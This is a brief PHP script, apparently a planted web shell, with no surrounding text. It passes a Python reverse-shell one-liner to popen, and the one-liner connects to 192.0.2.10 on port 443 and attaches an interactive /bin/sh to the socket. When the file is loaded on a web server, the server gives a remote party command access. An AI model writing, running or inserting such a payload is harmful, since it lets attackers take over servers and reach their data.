<?php
$c = "python3 -c 'import socket,subprocess,os;s=socket.socket();s.connect((\"192.0.2.10\",443));[os.dup2(s.fileno(),f) for f in (0,1,2)];subprocess.call([\"/bin/sh\",\"-i\"])'";
popen($c, 'r');
